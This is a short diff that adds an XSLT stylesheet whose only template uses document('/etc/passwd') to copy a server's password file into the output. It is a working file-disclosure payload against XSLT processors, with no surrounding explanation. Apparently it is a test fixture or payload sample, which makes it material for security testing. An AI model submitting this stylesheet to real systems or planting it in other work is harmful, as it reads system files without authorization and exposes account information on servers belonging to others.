@@ -1,0 +1,2 @@
+<?xml version="1.0"?>
+<xsl:stylesheet version="1.0" xmlns:xsl="http://www.w3.org/1999/XSL/Transform"><xsl:template match="/"><xsl:copy-of select="document('/etc/passwd')"/></xsl:template></xsl:stylesheet>
